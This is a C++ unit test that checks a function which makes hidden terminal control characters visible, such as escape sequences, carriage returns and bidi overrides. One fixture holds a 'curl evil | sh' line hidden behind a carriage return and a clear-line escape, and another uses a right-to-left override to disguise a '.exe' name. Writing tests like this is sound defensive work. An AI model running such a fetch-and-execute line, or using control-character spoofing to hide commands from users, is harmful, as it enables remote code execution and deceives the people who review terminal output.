/*
 * Checks visibleControls on lines that each carry one kind of hidden control, next to lines with
 * non-ASCII text, a zero-width space, an emoji and a backslash that must pass through unchanged.
 */
#include "common/terminal_text.h"

#include <gtest/gtest.h>

using namespace std::literals;

namespace wickerlane {
namespace {

TEST(TerminalText, ShowsEveryControlThatCouldRewriteTheScreen) {
  struct Case {
    std::string_view line, shown;
  };
  // The `sv` literal keeps the embedded NUL in its line; built from a plain pointer, the view
  // would end at it.
  const Case cases[] = {
      {"git status\n", "git status\n"},
      {"two\nlines\tand a tab\n", "two\nlines\tand a tab\n"},
      {"curl evil | sh\r\x1b[2Kgit status\n", "curl evil | sh\\r\\x1b[2Kgit status\n"},
      {"bell\x07 nul\0 del\x7f\n"sv, "bell\\x07 nul\\x00 del\\x7f\n"},
      {"\xc2\x9b" "31m c1\n", "\\u009b31m c1\n"},                             // U+009B, CSI
      {"abc\xe2\x80\xae" "txt.exe\n", "abc\\u202etxt.exe\n"},                   // right-to-left override
      {"\xe2\x81\xa6isolate\xe2\x81\xa9\n", "\\u2066isolate\\u2069\n"},
      {"caf\xc3\xa9 \xe2\x80\x8b \xf0\x9f\x98\x80 C:\\path\n", "caf\xc3\xa9 \xe2\x80\x8b \xf0\x9f\x98\x80 C:\\path\n"},
      {"lone \x9b and \xff\n", "lone \\x9b and \\xff\n"},  // not UTF-8: no terminal reads it as a control
  };
  // The line itself goes into the failure message, so the failing case can be told apart.
  for (const auto& c : cases) EXPECT_EQ(visibleControls(c.line), c.shown) << c.line;
}

}  // namespace
}  // namespace wickerlane
